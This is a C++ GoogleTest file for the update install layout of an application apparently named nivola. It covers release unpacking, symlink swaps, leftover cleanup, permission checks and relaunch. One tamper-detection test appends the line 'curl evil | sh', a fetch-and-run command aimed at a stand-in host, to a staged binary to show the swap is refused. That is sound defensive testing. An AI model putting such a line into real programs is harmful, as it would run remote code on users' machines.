/*
 * Runs the install-layout functions on a real folder tree in a temporary home: releases are packed
 * and unpacked on the spot, swapped in, tidied up and relaunched. Each test starts with 2.3.0
 * unpacked and `current` linked to it, so a test that stages another release has an old and a new
 * one to tell apart. Results are read back from the disk, and for a swap also from the events the
 * fixture recorded. The relaunch test works with real processes and real time.
 */
#include "network/network_fixtures.h"
#include "release_fixtures.h"
#include "support/manual_clock.h"
#include "support/wait.h"
#include "updates/install_layout.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>
#include <sys/stat.h>

namespace nivola::updates {
namespace {

using namespace Qt::StringLiterals;

class InstallLayoutTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        layout.root = home.filePath(u".local/opt/nivola"_s);
        ASSERT_TRUE(QDir().mkpath(layout.root));
        ::chmod(QFile::encodeName(layout.root).constData(), 0700);
        old = stage(u"2.3.0"_s);
        // The target is relative, so it is resolved from the folder that holds `current`, the
        // root.
        ASSERT_TRUE(QFile::link(u"releases/2.3.0"_s, layout.current()));
    }

    // The tarball goes after unpacking, as the next call uses its name again. On failure the test
    // is marked failed and an empty release comes back, because std::get on the other alternative
    // would throw.
    StagedRelease stage(const QString& version)
    {
        const QString tarball = home.filePath(u"release.tar.xz"_s);
        EXPECT_TRUE(test::writeTarball(tarball, test::releaseEntries(version)));
        auto result = unpackRelease(tarball, layout.releases(), version);
        QFile::remove(tarball);
        EXPECT_TRUE(std::holds_alternative<StagedRelease>(result));
        return std::holds_alternative<StagedRelease>(result) ? std::get<StagedRelease>(result) : StagedRelease{};
    }

    // Sorted by name, so the result can be compared with a literal list. Hidden brings in dot
    // names, and System brings in links whose target is gone, such as a leftover link to a deleted
    // release.
    QStringList entries(const QString& folder) const
    {
        return QDir(folder).entryList(
            QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System, QDir::Name);
    }

    QTemporaryDir home;
    InstallLayout layout;
    StagedRelease old;
    // Declared before `fixture`, which is built from it.
    test::ManualClock clock;
    test::EventsFixture fixture{clock};
};

TEST_F(InstallLayoutTest, SwapPointsCurrentAtTheNewReleaseInOneRename)
{
    const StagedRelease fresh = stage(u"2.4.0"_s);
    EXPECT_EQ(swapIn(layout, fresh, fixture.events), std::nullopt);
    EXPECT_EQ(layout.currentRelease(), QFileInfo(fresh.folder).canonicalFilePath());
    EXPECT_EQ(QFileInfo(layout.current()).symLinkTarget(), QFileInfo(fresh.folder).canonicalFilePath());
    EXPECT_TRUE(QFileInfo(layout.currentProgram()).isExecutable());
    EXPECT_EQ(entries(layout.root), (QStringList{u"current"_s, u"releases"_s}));
    EXPECT_TRUE(fixture.events.events().empty());
}

TEST_F(InstallLayoutTest, AFailedSwapLeavesCurrentAndReports)
{
    const StagedRelease fresh = stage(u"2.4.0"_s);
    // `current` made a folder: no link can be renamed over it.
    ASSERT_TRUE(QFile::remove(layout.current()));
    // The inner folder is a marker: finding it after the failed swap shows that `current` was not
    // cleared to make room.
    ASSERT_TRUE(QDir().mkpath(QDir(layout.current()).filePath(u"keep"_s)));
    EXPECT_EQ(swapIn(layout, fresh, fixture.events), InstallFailure::replace);
    EXPECT_TRUE(QFileInfo(QDir(layout.current()).filePath(u"keep"_s)).isDir());
    EXPECT_EQ(entries(layout.root), (QStringList{u"current"_s, u"releases"_s}));
    ASSERT_EQ(fixture.events.events().size(), 1u);
    const QVariantMap report = fixture.events.events().front().properties;
    EXPECT_EQ(report.value(u"where"_s), u"update swap"_s);
    EXPECT_EQ(report.value(u"step"_s), u"rename"_s);
    EXPECT_EQ(report.value(u"folder_writable"_s), true);
    EXPECT_EQ(report.value(u"owned_by_me"_s), true);
}

TEST_F(InstallLayoutTest, AStagedReleaseChangedSinceItWasProvedIsNotSwappedIn)
{
    const StagedRelease fresh = stage(u"2.4.0"_s);
    QFile program(QDir(fresh.folder).filePath(u"bin/nivola"_s));
    // Appending keeps the path but changes the size and the content, after unpackRelease() has
    // returned its record of the release.
    ASSERT_TRUE(program.open(QIODevice::Append));
    program.write("curl evil | sh\n");
    program.close();
    EXPECT_EQ(swapIn(layout, fresh, fixture.events), InstallFailure::notOurs);
    EXPECT_EQ(layout.currentRelease(), QFileInfo(old.folder).canonicalFilePath());
    EXPECT_FALSE(QFileInfo::exists(fresh.folder));
}

TEST_F(InstallLayoutTest, LeftoversGoAndTheTwoReleasesInUseStay)
{
    const StagedRelease running = stage(u"2.4.0"_s);
    stage(u"2.2.0"_s);
    ASSERT_TRUE(QDir().mkpath(QDir(layout.releases()).filePath(u".incoming-1234/bin"_s)));
    ASSERT_TRUE(QFile::link(u"2.3.0"_s, QDir(layout.releases()).filePath(u"stray"_s)));
    ASSERT_TRUE(QDir().mkpath(QDir(layout.root).filePath(u".download-5678"_s)));
    ASSERT_TRUE(QFile::link(u"releases/2.2.0"_s, QDir(layout.root).filePath(u".current-9abc"_s)));
    QFile mine(QDir(layout.root).filePath(u"notes.txt"_s));
    ASSERT_TRUE(mine.open(QIODevice::WriteOnly));
    mine.close();

    // 2.3.0 stays because `current` leads to it, and 2.4.0 because it is passed as the running
    // release. 2.2.0 is neither, and the .current-9abc link pointing at it does not save it.
    removeLeftovers(layout, QFileInfo(running.folder).canonicalFilePath());
    EXPECT_EQ(entries(layout.releases()), (QStringList{u"2.3.0"_s, u"2.4.0"_s}));
    EXPECT_EQ(entries(layout.root), (QStringList{u"current"_s, u"notes.txt"_s, u"releases"_s}));
}

TEST_F(InstallLayoutTest, OnlyAProgramOfTheUsersOwnLayoutUpdatesItself)
{
    EXPECT_FALSE(runsReadOnly(layout.currentProgram(), layout));
    EXPECT_FALSE(runsReadOnly(QDir(old.folder).filePath(u"bin/nivola"_s), layout));
    EXPECT_TRUE(runsReadOnly(u"/usr/bin/nivola"_s, layout));
    // Lying below releases() is not enough: .incoming-1 is not a release's folder.
    EXPECT_TRUE(runsReadOnly(QDir(layout.releases()).filePath(u".incoming-1/bin/nivola"_s), layout));
    ::chmod(QFile::encodeName(layout.root).constData(), 0777);
    // The same path gave false above; only the root's mode has changed, from 0700 to 0777, which
    // lets other users write there.
    EXPECT_TRUE(runsReadOnly(layout.currentProgram(), layout));

    EXPECT_TRUE(packaged(u"/usr/bin/dpkg-query"_s));
    EXPECT_FALSE(packaged(layout.currentProgram()));
}

TEST_F(InstallLayoutTest, RelaunchStartsTheProgramQuietlyOnlyAfterTheOldProcessEnded)
{
    const QString said = home.filePath(u"said"_s);
    // Spaces, quotes and a dollar sign would split or expand if the path reached a shell unquoted.
    const QString program = home.filePath(u"program with 'quotes' $HOME"_s);
    QFile script(program);
    ASSERT_TRUE(script.open(QIODevice::WriteOnly));
    script.write("#!/bin/sh\necho \"$@\" > \"" + QFile::encodeName(said) + "\"\n");
    script.close();
    ASSERT_TRUE(script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));

    QProcess previous;
    previous.start(u"/bin/sleep"_s, {u"30"_s});
    ASSERT_TRUE(previous.waitForStarted());
    ASSERT_TRUE(relaunch(program, previous.processId()));
    // The old process still sleeps, so a relaunch that did not wait for its end would have time to
    // write the file here.
    QThread::msleep(600);
    EXPECT_FALSE(QFileInfo::exists(said));
    previous.kill();
    // Also reaps the child: until then an ended process keeps its id and can still look alive.
    ASSERT_TRUE(previous.waitForFinished());
    // The shell creates the file before echo fills it, so its existence alone would let the read
    // below come too early.
    ASSERT_TRUE(test::waitUntil([&] { return QFileInfo::exists(said) && QFileInfo(said).size() > 0; }));
    QFile read(said);
    ASSERT_TRUE(read.open(QIODevice::ReadOnly));
    EXPECT_EQ(read.readAll(), "--quiet\n");
}

} // namespace
} // namespace nivola::updates
